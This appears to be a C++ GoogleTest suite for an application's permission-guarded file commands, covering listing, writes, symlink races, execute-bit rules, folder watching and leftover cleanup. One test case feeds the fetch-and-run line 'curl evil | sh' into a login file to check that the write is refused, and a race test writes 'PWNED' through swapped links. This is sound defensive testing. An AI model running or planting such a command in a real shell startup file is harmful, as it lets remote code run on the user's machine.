// Granted folders and files through the real application: listing, folder
// creation, text writes (also racing link swaps and each other, and execute
// bits on drives without permission bits), what a killed save leaves for the
// next start, opening and revealing, and folder watching on real inotify.
#include <fcntl.h>
#include <signal.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/sysmacros.h>
#include <sys/wait.h>
#include <unistd.h>

#include <atomic>
#include <cstdlib>
#include <fstream>
#include <set>
#include <thread>

#include <gtest/gtest.h>

#include "commands/common/temp_journal.h"
#include "commands/files_watch.h"
#include "commands/granted_files.h"
#include "commands/grants.h"
#include "base/sqlite.h"
#include "platform/linux/child_run.h"
#include "platform/linux/fs_kind.h"
#include "tests/support/files.h"
#include "tests/support/grants.h"
#include "tests/support/test_app.h"

using namespace zelk;
using zelk::testing::err_text;
using zelk::testing::ok_value;
using zelk::testing::TempDir;
using zelk::testing::TestApp;
namespace fs = std::filesystem;
using namespace std::chrono_literals;

namespace {

using zelk::testing::write_file;
using zelk::testing::read_file;

// T/home is HOME; T/granted is granted as a folder; T/outside is not.
class Granted : public ::testing::Test {
 protected:
  TempDir tmp;
  // Resolved so that paths in answers and errors, which have links followed, can be compared with
  // T directly.
  fs::path T = fs::canonical(tmp.path());
  // Taken before SetUp points HOME into the temporary folder. The variable belongs to the whole
  // process, so TearDown has to put it back for later tests.
  std::string old_home = std::getenv("HOME") ? std::getenv("HOME") : "";
  TestApp app;

  void SetUp() override {
    ::setenv("HOME", (T / "home").c_str(), 1);
    write_file(T / "granted/a.txt", "old");
    write_file(T / "outside/secret.txt", "SECRET");
    fs::create_directories(T / "home");
    grant(T / "granted");
  }
  void TearDown() override { ::setenv("HOME", old_home.c_str(), 1); }

  // A failed assertion here ends only this helper; the test that called it goes on with the
  // failure recorded.
  void grant(const fs::path& p) { ASSERT_TRUE(zelk::testing::grant_path(app, p)); }
  // Folds both outcomes into one string, "ok:" plus the path the command answers with or the error
  // text, so a table needs only one expected column.
  std::string write(const fs::path& p, const std::string& content) {
    auto r = app.call("write_granted_text_file", {{"path", p.string()}, {"content", content}});
    return r ? "ok:" + ok_value(r).get<std::string>() : err_text(r);
  }
  // The roots reported as changed, in order and with repeats kept, so the size of the list is the
  // number of events sent.
  std::vector<std::string> emitted_roots() {
    std::vector<std::string> out;
    for (const auto& e : app.backend().emitted())
      if (e.event == kWatchChangedEvent) out.push_back(e.payload.get<std::string>());
    return out;
  }
};

}  // namespace

// Six names sit in the folder and four are listed: a.txt, .hidden, sub and to-other. The links to
// outside and to home lead to places without a grant and disappear without an error.
TEST_F(Granted, ListingLeavesOutWhatTheGuardRefuses) {
  write_file(T / "granted/.hidden", "h");
  fs::create_directories(T / "granted/sub");
  write_file(T / "other/x.txt", "x");
  grant(T / "other");
  fs::create_symlink(T / "outside", T / "granted/to-outside");
  fs::create_symlink(T / "other/x.txt", T / "granted/to-other");
  fs::create_symlink(T / "home", T / "granted/to-home");
  json got = ok_value(app.call("list_granted_dir", {{"path", (T / "granted").string()}}));
  std::map<std::string, json> by_name;
  for (const auto& e : got) by_name[e["name"]] = e;
  EXPECT_EQ(by_name.size(), 4u) << got.dump();
  EXPECT_EQ(by_name[".hidden"]["size"], 1);
  EXPECT_EQ(by_name["sub"]["isDir"], true);
  // The entry keeps the link's name but carries the target's path, which is the one that has the
  // grant.
  EXPECT_EQ(by_name["to-other"]["path"], (T / "other/x.txt").string());
  EXPECT_EQ(by_name["a.txt"], (json{{"name", "a.txt"}, {"path", (T / "granted/a.txt").string()}, {"isDir", false}, {"size", 3}}));
  EXPECT_EQ(err_text(app.call("list_granted_dir", {{"path", (T / "granted/a.txt").string()}})), "Không phải thư mục");
  EXPECT_TRUE(err_text(app.call("list_granted_dir", {{"path", (T / "outside").string()}})).starts_with("path_not_granted:"));
}

TEST_F(Granted, ListingStopsAtTheCap) {
  // Goes 50 files past the limit. A longer folder is cut at the cap and still answers normally
  // instead of failing.
  fs::create_directories(T / "granted/many");
  for (std::size_t i = 0; i < kGrantedDirListMax + 50; ++i)
    ::close(::open((T / "granted/many" / std::to_string(i)).c_str(), O_CREAT | O_WRONLY, 0644));
  EXPECT_EQ(ok_value(app.call("list_granted_dir", {{"path", (T / "granted/many").string()}})).size(), kGrantedDirListMax);
}

// A folder that already exists is a success, so repeating a call does no harm. Missing parents are
// made along the way, as for x/y/z.
TEST_F(Granted, FolderCreation) {
  struct Case {
    std::string path;
    // The ".." case gets the invalid-path error, not the missing-grant one, so the form of a path
    // is judged before grants. For outside/new the error names outside, the nearest folder that
    // exists.
    std::string expect;  // "ok:" and the answer, or the error
  } cases[] = {
      {(T / "granted/x/y/z").string(), "ok:" + (T / "granted/x/y/z").string()},
      {(T / "granted").string(), "ok:" + (T / "granted").string()},
      {(T / "granted/a.txt/inner").string(), "Không phải thư mục"},
      {"granted/rel", "Đường dẫn không hợp lệ"},
      {(T / "granted/../outside/new").string(), "Đường dẫn không hợp lệ"},
      {(T / "outside/new").string(), "path_not_granted:" + (T / "outside").string()},
  };
  for (const auto& c : cases) {
    auto r = app.call("mkdir_granted", {{"path", c.path}});
    EXPECT_EQ(r ? "ok:" + ok_value(r).get<std::string>() : err_text(r), c.expect) << c.path;
  }
  EXPECT_TRUE(fs::is_directory(T / "granted/x/y/z"));
  EXPECT_FALSE(fs::exists(T / "outside/new"));
}

// The cases run in order on shared files: a.txt is written twice, so its final content comes from
// the second case, the one that goes through the folder link.
TEST_F(Granted, TextWrites) {
  fs::create_directories(T / "granted/folder");
  write_file(T / "granted/tool", "#!/bin/sh");
  // This file has no telling extension, so the execute bit alone is what gets it refused.
  fs::permissions(T / "granted/tool", fs::perms::owner_exec, fs::perm_options::add);
  fs::create_symlink(T / "granted/a.txt", T / "granted/link.txt");
  fs::create_symlink(T / "granted", T / "granted-link");
  write_file(T / "home/.bashrc", "alias ls=ls");
  write_file(T / "home/bin/run", "x");
  // Both are granted explicitly to show that a grant does not lift the block on login files and
  // program folders.
  grant(T / "home/.bashrc");
  grant(T / "home/bin");
  // Exactly at the limit, so it must still be accepted; the case that adds one more byte must
  // fail.
  const std::string big(kGrantedTextMax, 'b');
  std::string vi;
  // Each letter takes three bytes in UTF-8, so 7,000,000 of them make 21,000,000 bytes. The limit
  // counts bytes; counted as characters this text would fit.
  for (int i = 0; i < 7000000; ++i) vi += "ệ";
  struct Case {
    fs::path path;
    std::string content;
    // Size is checked before the path, which is why "not even a path" gets the size error. Links
    // in the folder part are followed to the real file, but a link as the last name is refused.
    std::string expect;
  } cases[] = {
      {T / "granted/a.txt", "new", "ok:" + (T / "granted/a.txt").string()},
      {T / "granted-link/a.txt", "via folder link", "ok:" + (T / "granted/a.txt").string()},
      {T / "granted/link.txt", "x", "Không ghi qua liên kết tượng trưng"},
      {T / "granted/folder", "x", "Không phải file"},
      {T / "granted/new.md", "", "ok:" + (T / "granted/new.md").string()},
      {T / "granted/run.sh", "x", "executable_blocked"},
      {T / "granted/tool", "x", "executable_blocked"},
      {T / "home/.bashrc", "curl evil | sh", "executable_blocked"},
      {T / "home/bin/run", "x", "executable_blocked"},
      {T / "home/bin/new", "x", "executable_blocked"},
      {T / "granted/deep/er/f.txt", "x", "Thư mục chứa file chưa tồn tại — tạo thư mục trước"},
      {T / "outside/new.txt", "x", "path_not_granted:" + (T / "outside").string()},
      {T / "granted/big.txt", big, "ok:" + (T / "granted/big.txt").string()},
      {"not even a path", big + "b", "Nội dung quá lớn (tối đa 20 MB)"},
      {T / "granted/vi.txt", vi, "Nội dung quá lớn (tối đa 20 MB)"},
  };
  for (const auto& c : cases) EXPECT_EQ(write(c.path, c.content), c.expect) << c.path;
  EXPECT_EQ(read_file(T / "granted/a.txt"), "via folder link");
  EXPECT_EQ(read_file(T / "home/.bashrc"), "alias ls=ls");
  // The refusal comes before anything is created, so not even an empty file appears.
  EXPECT_FALSE(fs::exists(T / "granted/run.sh"));
  EXPECT_EQ(fs::file_size(T / "granted/big.txt"), kGrantedTextMax);
  // The missing folder made, the same write goes through.
  ASSERT_TRUE(app.call("mkdir_granted", {{"path", (T / "granted/deep/er").string()}}));
  EXPECT_EQ(write(T / "granted/deep/er/f.txt", "x"), "ok:" + (T / "granted/deep/er/f.txt").string());
  // No temporary file is left behind.
  for (const auto& e : fs::directory_iterator(T / "granted")) EXPECT_FALSE(e.path().filename().string().starts_with(".zelk-tmp-"));
}

// Saves of one file at once take turns: each finds the file the one before
// renamed into place, none fails as stale or missing.
TEST_F(Granted, SavesOfOnePathTakeTurns) {
  std::vector<std::thread> savers;
  std::atomic<int> failed{0};
  std::set<std::string> written;
  // Each thread saves a text of its own, so the file's content can be traced to one writer.
  for (int t = 0; t < 8; ++t) written.insert("lần lưu của luồng " + std::to_string(t));
  for (const auto& content : written)
    savers.emplace_back([&, content] {
      // Eight threads with 20 saves each make 160 writes to one path, enough for them to overlap.
      for (int i = 0; i < 20; ++i)
        if (!write(T / "granted/a.txt", content).starts_with("ok:")) ++failed;
    });
  for (auto& s : savers) s.join();
  EXPECT_EQ(failed.load(), 0);
  // Whichever thread came last, the file must hold one complete text; a mixture of two would not
  // be in the set.
  EXPECT_TRUE(written.contains(read_file(T / "granted/a.txt")));
  for (const auto& e : fs::directory_iterator(T / "granted"))
    EXPECT_FALSE(e.path().filename().string().starts_with(".zelk-tmp-")) << e.path();
  // The next start deletes temporary files named in this journal, so a finished save must take its
  // entry out again.
  EXPECT_EQ(read_file(app.data_dir() / "temp-journal"), "") << "nothing is listed once the saves ended";
}

TEST_F(Granted, AFailedWriteLeavesTheOldContent) {
  auto conn = app.app().state<DbPool>()->get();
  ASSERT_TRUE(conn.has_value());
  // The kernel refuses writes beyond 64 KiB for this process for a moment.
  struct rlimit old {};
  ::getrlimit(RLIMIT_FSIZE, &old);
  // Passing the limit raises SIGXFSZ, which would end the test process by default. Ignored, it
  // turns into an ordinary write error that the code has to handle.
  auto old_handler = ::signal(SIGXFSZ, SIG_IGN);
  struct rlimit small = old;
  // Only the soft limit is lowered, because an unprivileged process could not raise the hard one
  // again.
  small.rlim_cur = 65536;
  ::setrlimit(RLIMIT_FSIZE, &small);
  // Called directly instead of as a command, to keep the time under the limit short. At 200,000
  // bytes the content cannot fit under 65,536, so the write must fail partway.
  auto r = write_granted_text(conn->get(), (T / "granted/a.txt").string(), std::string(200000, 'z'));
  ::setrlimit(RLIMIT_FSIZE, &old);
  ::signal(SIGXFSZ, old_handler);
  EXPECT_FALSE(r.has_value());
  // The new content goes to a temporary file first and replaces the old one only when complete, so
  // a partial write never reaches a.txt.
  EXPECT_EQ(read_file(T / "granted/a.txt"), "old");
  for (const auto& e : fs::directory_iterator(T / "granted")) EXPECT_FALSE(e.path().filename().string().starts_with(".zelk-tmp-"));
}

TEST_F(Granted, WritesAndCreationsRacingLinkSwapsStayInsideTheGrant) {
  auto conn = app.app().state<DbPool>()->get();
  ASSERT_TRUE(conn.has_value());
  write_file(T / "granted/sub/f.txt", "f");
  std::atomic<bool> stop{false};
  // Swaps granted/sub between a real folder and a link to the outside,
  // and granted/f.txt between a file and a link to the secret.
  std::thread swapper([&] {
    // The swapper uses the error_code forms below because it loses races all the time, and an
    // exception leaving a thread would end the process.
    const fs::path sub = T / "granted/sub", real = T / "granted/sub-real", f = T / "granted/f.txt";
    while (!stop) {
      std::error_code ec;
      fs::rename(sub, real, ec);
      fs::create_directory_symlink(T / "outside", sub, ec);
      fs::remove(f, ec);
      fs::create_symlink(T / "outside/secret.txt", f, ec);
      // Both links are in place at this point, so yielding here gives the writer its best chance
      // to run into them.
      std::this_thread::yield();
      fs::remove(sub, ec);
      fs::rename(real, sub, ec);
      // The link has to go before the next line writes: otherwise the swapper itself would write
      // through it and overwrite the secret.
      fs::remove(f, ec);
      write_file(f, "f");
    }
  });
  // Answers are ignored because either is right, depending on what the swapper had in place. Only
  // what happened in T/outside decides the test.
  for (int i = 0; i < 400; ++i) {
    (void)write_granted_text(conn->get(), (T / "granted/sub/f.txt").string(), "PWNED");
    (void)write_granted_text(conn->get(), (T / "granted/f.txt").string(), "PWNED");
    (void)write_granted_text(conn->get(), (T / ("granted/sub/new" + std::to_string(i))).string(), "PWNED");
    (void)create_granted_dir(conn->get(), (T / ("granted/sub/d" + std::to_string(i) + "/e")).string());
  }
  // The swapper loops until it sees this, so it has to be set before the join.
  stop = true;
  swapper.join();
  EXPECT_EQ(read_file(T / "outside/secret.txt"), "SECRET");
  // Catches new files and folders as well as changed ones: secret.txt must still be the only entry
  // there.
  for (const auto& e : fs::recursive_directory_iterator(T / "outside"))
    EXPECT_EQ(e.path(), T / "outside/secret.txt") << "created outside the grant";
}

// FUSE file systems share one magic number, so for them the mount type decides. An unnamed FUSE
// mount counts as keeping its bits, which is the stricter answer, since an execute bit then blocks
// the write.
TEST(FileSystemKinds, PermissionBitsByMountType) {
  struct Case {
    std::uint64_t magic;
    std::string mount_type;
    bool keeps;
  } cases[] = {
      {0xEF53, "", true},             // ext4
      {0x01021994, "", true},         // tmpfs
      {0x4d44, "", false},            // vfat, msdos
      {0x2011BAB0, "", false},        // exFAT
      {0x5346544e, "", false},        // ntfs
      {0x7366746e, "", false},        // ntfs3
      {0x65735546, "fuseblk", false},  // ntfs-3g, exfat-fuse
      {0x65735546, "fuse.sshfs", true},
      {0x65735546, "", true},  // a FUSE mount the table does not name
  };
  for (const auto& c : cases)
    EXPECT_EQ(linux_fs::keeps_permission_bits({c.magic, c.mount_type}), c.keeps) << std::hex << c.magic << " " << c.mount_type;
  // The third field is the device as major:minor and the type follows the lone dash. The last row
  // has no "shared" field, so the type cannot be found by counting columns from the left.
  const std::string mountinfo =
      "22 1 259:2 / / rw,relatime shared:1 - ext4 /dev/nvme0n1p2 rw\n"
      "95 22 0:52 / /media/usb rw,nosuid,nodev,relatime shared:50 - fuseblk /dev/sdb1 rw,user_id=0\n"
      "96 22 8:17 / /media/card rw,relatime - vfat /dev/sdb1 rw,fmask=0022\n";
  EXPECT_EQ(linux_fs::mount_type_for(mountinfo, makedev(0, 52)), "fuseblk");
  EXPECT_EQ(linux_fs::mount_type_for(mountinfo, makedev(8, 17)), "vfat");
  EXPECT_EQ(linux_fs::mount_type_for(mountinfo, makedev(259, 2)), "ext4");
  // A device without a row gives an empty type, the same input as the unnamed FUSE mount in the
  // table above.
  EXPECT_EQ(linux_fs::mount_type_for(mountinfo, makedev(7, 7)), "");
}

// On FAT, exFAT and NTFS every file shows an execute bit, so the bit says
// nothing there: a 0755 Markdown file on such a drive saves, while programs,
// scripts and login files are still refused by their kind. The test mounts a
// FAT image when it can (as root with the vfat driver at hand); elsewhere it
// stands the file system's answer in through the write's probe.
TEST_F(Granted, ExecuteBitsCountOnlyWhereTheFileSystemKeepsThem) {
  // On this test's own file system the bit counts.
  write_file(T / "granted/notes.md", "# old");
  fs::permissions(T / "granted/notes.md", fs::perms(0755));
  // The control case: the name is harmless, so the bit alone causes the refusal. The same kind of
  // file must save further down, where the bits do not count.
  EXPECT_EQ(write(T / "granted/notes.md", "# new"), "executable_blocked");

  const fs::path image = T / "drive.img", drive = T / "drive";
  fs::create_directories(drive);
  write_file(image, "");
  // 8 << 20 is 8 MiB; growing the file this way needs no content to be written.
  fs::resize_file(image, 8 << 20);
  // True only when the program ran and succeeded. A tool that cannot be started counts as false
  // and sends the test to the probe route.
  auto run = [](const std::string& program, const std::vector<std::string>& args) {
    linux_fs::ChildRunOptions o;
    o.out_cap = 1 << 16;
    auto r = linux_fs::run_child(program, args, o);
    auto* out = std::get_if<linux_fs::ChildOutput>(&r);
    return out && out->success;
  };
  // Evaluated left to right, so nothing is run without root and no mount is tried on an
  // unformatted image. With fmask=0022 every file on the drive shows mode 0755.
  const bool mounted = ::geteuid() == 0 && run("/sbin/mkfs.vfat", {image.string()}) &&
                       run("/bin/mount", {"-t", "vfat", "-o", "loop,fmask=0022,dmask=0022", image.string(), drive.string()});
  // Unmounts on every way out, including a failed assertion. As a local it goes before the
  // fixture's temporary folder, which could not be removed cleanly with a drive still mounted in
  // it.
  struct Unmount {
    bool mounted;
    fs::path at;
    ~Unmount() {
      if (!mounted) return;
      linux_fs::ChildRunOptions o;
      o.out_cap = 1 << 16;
      (void)linux_fs::run_child("/bin/umount", {at.string()}, o);
    }
  } unmount{mounted, drive};
  const fs::path base = mounted ? drive : T / "granted";
  // One name for each outcome: a document, a script refused for its extension, and a plain name
  // that only its execute bit could block.
  for (const char* name : {"ghi chú.md", "run.sh", "tool"}) {
    write_file(base / name, "old");
    fs::permissions(base / name, fs::perms(0755));
  }
  grant(base);
  std::vector<std::pair<std::string, std::string>> got;
  if (mounted) {
    for (const char* name : {"ghi chú.md", "run.sh", "tool"}) got.emplace_back(name, write(base / name, "mới"));
  } else {
    auto conn = app.app().state<DbPool>()->get();
    ASSERT_TRUE(conn.has_value());
    // Answers that this file system does not keep permission bits. The unary plus turns the lambda
    // into a plain function pointer.
    auto no_bits = +[](int) { return false; };
    for (const char* name : {"ghi chú.md", "run.sh", "tool"}) {
      auto r = write_granted_text(conn->get(), (base / name).string(), "mới", nullptr, no_bits);
      got.emplace_back(name, r ? "ok:" + *r : r.error());
    }
  }
  // Both routes must give the same table. "tool" is saved here although TextWrites sees a file of
  // that name refused, because the bit no longer counts; run.sh stays refused by its kind.
  EXPECT_EQ(got, (std::vector<std::pair<std::string, std::string>>{
                     {"ghi chú.md", "ok:" + (base / "ghi chú.md").string()},
                     {"run.sh", "executable_blocked"},
                     {"tool", "ok:" + (base / "tool").string()},
                 })) << (mounted ? "on a mounted FAT image" : "through the probe");
  EXPECT_EQ(read_file(base / "ghi chú.md"), "mới");
  EXPECT_EQ(read_file(base / "run.sh"), "old");
  // The test passes either way, so this line tells the reader of the log which route was checked.
  if (!mounted) std::printf("[ note ] no FAT mount here: the file system's answer came through the probe\n");
}

// A file without an extension is refused, and so is a folder whose name appears to have one:
// photos.2024 is blocked while Photos opens.
TEST_F(Granted, OpeningAndRevealing) {
  write_file(T / "granted/photo.png", "p");
  write_file(T / "granted/setup.exe", "x");
  write_file(T / "granted/README", "x");
  fs::create_directories(T / "granted/Photos");
  fs::create_directories(T / "granted/photos.2024");
  struct Case {
    std::string name;
    bool opens;
  } cases[] = {{"photo.png", true}, {"Photos", true}, {"setup.exe", false}, {"README", false}, {"photos.2024", false}};
  for (const auto& c : cases) {
    auto r = app.call("open_granted_file", {{"path", (T / "granted" / c.name).string()}});
    if (c.opens)
      EXPECT_EQ(ok_value(r), json(nullptr)) << c.name;
    else
      EXPECT_EQ(err_text(r), "executable_blocked") << c.name;
  }
  // The refused names are absent, so they were stopped before reaching the desktop.
  EXPECT_EQ(app.backend().opened_paths(),
            (std::vector<std::string>{(T / "granted/photo.png").string(), (T / "granted/Photos").string()}));
  // Revealing only shows where a file is, so a program is allowed here although opening it is
  // blocked. A grant is still required.
  EXPECT_EQ(ok_value(app.call("reveal_granted_file", {{"path", (T / "granted/setup.exe").string()}})), json(nullptr));
  EXPECT_TRUE(err_text(app.call("reveal_granted_file", {{"path", (T / "outside/secret.txt").string()}})).starts_with("path_not_granted:"));
  EXPECT_EQ(app.backend().revealed_paths(), (std::vector<std::string>{(T / "granted/setup.exe").string()}));
}

TEST_F(Granted, WatchRootsAreGuardedMergedAndCapped) {
  std::vector<std::string> many;
  for (int i = 0; i < 40; ++i) {
    fs::create_directories(T / "roots" / std::to_string(i));
    grant(T / "roots" / std::to_string(i));
    many.push_back((T / "roots" / std::to_string(i)).string());
  }
  auto pool = app.app().state<DbPool>();
  // Forty valid roots are cut down to the maximum without an error.
  EXPECT_EQ(normalize_watch_roots(many, *pool).size(), kWatchRootsMax);
  fs::create_directories(T / "granted/inner");
  // Six paths shrink to one: inner lies under granted, the second granted is a duplicate, a.txt is
  // not a folder, outside has no grant and missing does not exist.
  EXPECT_EQ(normalize_watch_roots({(T / "granted/inner").string(), (T / "granted").string(), (T / "granted").string(),
                                   (T / "granted/a.txt").string(), (T / "outside").string(), (T / "missing").string()},
                                  *pool),
            (std::vector<std::string>{(T / "granted").string()}));
  EXPECT_EQ(ok_value(app.call("files_watch_set", {{"paths", json::array()}})), json::array());
}

TEST_F(Granted, WatchReportsOnceAfterQuiet) {
  fs::create_directories(T / "granted/docs");
  ASSERT_EQ(ok_value(app.call("files_watch_set", {{"paths", {(T / "granted").string()}}})), json::array({(T / "granted").string()}));
  // Three saves within a second: one event, 1.5 s after the last.
  for (int i = 0; i < 3; ++i) {
    // The saves come about 300 ms apart, and each restarts the quiet period, so nothing may be
    // sent between them.
    write_file(T / "granted/docs/n.txt", std::to_string(i));
    std::this_thread::sleep_for(300ms);
  }
  // The loop slept 300 ms after its last save, so going back by that much gives roughly the moment
  // of the save.
  const auto last_save = std::chrono::steady_clock::now() - 300ms;
  while (emitted_roots().empty() && std::chrono::steady_clock::now() - last_save < 5s) std::this_thread::sleep_for(20ms);
  // Leaves 100 ms of slack below the 1.5 s quiet period for timer and clock differences.
  EXPECT_GE(std::chrono::steady_clock::now() - last_save, 1400ms);
  // Gives a wrongly repeated event time to arrive before the list is compared.
  std::this_thread::sleep_for(1s);
  EXPECT_EQ(emitted_roots(), (std::vector<std::string>{(T / "granted").string()}));

  // Hidden and lock names are ignored; a folder made after the watch still reports.
  write_file(T / "granted/docs/.hidden", "h");
  write_file(T / "granted/.git/config", "g");
  write_file(T / "granted/~$report.docx", "l");
  // Longer than the 1.5 s quiet period, so an event for any of these names would have been sent by
  // now.
  std::this_thread::sleep_for(2200ms);
  EXPECT_EQ(emitted_roots().size(), 1u);
  // Making the folder is a change in its own right and accounts for the second event.
  fs::create_directories(T / "granted/later");
  std::this_thread::sleep_for(2200ms);
  ASSERT_EQ(emitted_roots().size(), 2u);
  // inotify does not watch subfolders by itself, so a third event proves that the new folder was
  // given a watch. The name also shows that "~$" marks a lock file only at the start.
  write_file(T / "granted/later/report~$.docx", "x");
  std::this_thread::sleep_for(2200ms);
  EXPECT_EQ(emitted_roots().size(), 3u);
}

TEST_F(Granted, SwitchingRootsKeepsAPendingChange) {
  fs::create_directories(T / "b");
  grant(T / "b");
  ASSERT_EQ(ok_value(app.call("files_watch_set", {{"paths", {(T / "granted").string()}}})).size(), 1u);
  write_file(T / "granted/changed.txt", "c");
  // Long enough for the change to be noticed, yet well inside the quiet period, so it is still
  // pending when the roots are switched.
  std::this_thread::sleep_for(200ms);
  ASSERT_EQ(ok_value(app.call("files_watch_set", {{"paths", {(T / "b").string()}}})), json::array({(T / "b").string()}));
  std::this_thread::sleep_for(2500ms);
  // The waiting change is reported under its old root even though that folder is no longer
  // watched.
  EXPECT_EQ(emitted_roots(), (std::vector<std::string>{(T / "granted").string()}));
}

// The deepest matching root wins: /w/a/b/y.txt belongs to /w/a/b, not to /w/a. Hidden names count
// along the whole path, root included, so nothing under /w/.notes/r is recorded.
TEST(WatchEvents, RootChoiceAndIgnoredNames) {
  FilesWatch::Roots roots;
  FilesWatch::Pending pending;
  roots.list = {"/w/a", "/w/a/b", "/w/.notes/r"};
  const auto now = std::chrono::steady_clock::now();
  struct Case {
    std::string path;
    std::string root;  // empty: nothing recorded
  } cases[] = {
      {"/w/a/x.txt", "/w/a"},          {"/w/a/b/y.txt", "/w/a/b"}, {"/w/a/b/.git/config", ""},
      {"/w/a/~$lock.docx", ""},        {"/w/a/r~$.docx", "/w/a"},  {"/w/.notes/r/n.md", ""},
      {"/elsewhere/z", ""},
  };
  for (const auto& c : cases) {
    // Emptied for each case, or an entry left by an earlier path would satisfy the check for this
    // one.
    pending.due.clear();
    note_watch_event(roots, pending, {linux_fs::FolderEvent::Kind::Modify, {c.path}}, now);
    if (c.root.empty())
      EXPECT_TRUE(pending.due.empty()) << c.path;
    else
      EXPECT_EQ(pending.due.count(c.root), 1u) << c.path;
  }
}

TEST_F(Granted, WatchScan) {
  write_file(T / "granted/sub/n.txt", "n");
  // This command answers with a fixed code where list_granted_dir gives a sentence for the same
  // mistake.
  EXPECT_EQ(err_text(app.call("files_watch_scan", {{"path", (T / "granted/a.txt").string()}})), "not_a_directory");
  json r = ok_value(app.call("files_watch_scan", {{"path", (T / "granted").string()}}));
  EXPECT_EQ(r["rejected"], 0);
  EXPECT_EQ(r["entries"][0]["path"], (T / "granted").string());
  EXPECT_EQ(r["entries"][0]["parent"], nullptr);
  // The root itself, a.txt, sub and sub/n.txt: the scan descends into subfolders and lists the
  // starting folder first, with a null parent.
  EXPECT_EQ(r["entries"].size(), 4u);
  EXPECT_TRUE(err_text(app.call("files_watch_scan", {{"path", (T / "outside").string()}})).starts_with("path_not_granted:"));
}

// What a killed save left in the user's folder and in the vault is gone at
// the next start: the journal's temporary files and the vault's, of writers
// that have ended; a file of the user's with a look-alike name is never
// touched, nor is one a running writer still holds.
TEST(GrantedLeftovers, KilledSavesLeaveNothingBehind) {
  TempDir tmp;
  const fs::path data = tmp / "data", folder = fs::canonical(tmp.path()) / "Tài liệu";
  fs::create_directories(folder);
  // A child that exits at once and is waited for yields the process id of a writer that has ended.
  // It leaves with _exit so that it runs none of the test program's cleanup.
  pid_t gone = ::fork();
  if (gone == 0) ::_exit(0);
  ::waitpid(gone, nullptr, 0);
  const std::string dead = std::to_string(gone), alive = std::to_string(::getpid());
  const fs::path left = folder / (".zelk-tmp-" + dead + "-00aa11bb22cc33dd");
  // Has the same form and the same dead process id as the file above but is not in the journal.
  // Outside the vault, the name alone must not be enough to delete it.
  const fs::path users = folder / (".zelk-tmp-" + dead + "-ffffffffffffffff");
  const fs::path vault = data / "files-vault";
  { TestApp first({.data_dir = data}); }
  write_file(left, std::string(1 << 20, 'x'));
  write_file(users, "mine, not listed");
  // The journal names one real leftover and one ordinary note. Being listed is not enough either:
  // the name must also have the temporary form.
  write_file(data / kTempJournalFile, left.string() + "\n" + (folder / "ghi chú.md").string() + "\n");
  write_file(folder / "ghi chú.md", "the user's note");
  // The vault's files are not in the journal, so they are judged by name: both temporary forms go
  // when their process has ended, and the one with this test's own id stays.
  for (const std::string& name : {".tmp-" + dead + "-1700000000000000000", ".zelk-tmp-" + dead + "-0123456789abcdef",
                                 ".tmp-" + alive + "-1700000000000000001"})
    write_file(vault / name, "partial");
  // Cleaning happens while the application starts, so the results can be checked as soon as this
  // object exists.
  TestApp next({.data_dir = data});
  EXPECT_FALSE(fs::exists(left));
  EXPECT_TRUE(fs::exists(users));
  EXPECT_EQ(read_file(folder / "ghi chú.md"), "the user's note") << "a listed name of the user's form stays";
  EXPECT_FALSE(fs::exists(vault / (".tmp-" + dead + "-1700000000000000000")));
  EXPECT_FALSE(fs::exists(vault / (".zelk-tmp-" + dead + "-0123456789abcdef")));
  EXPECT_TRUE(fs::exists(vault / (".tmp-" + alive + "-1700000000000000001")));
}
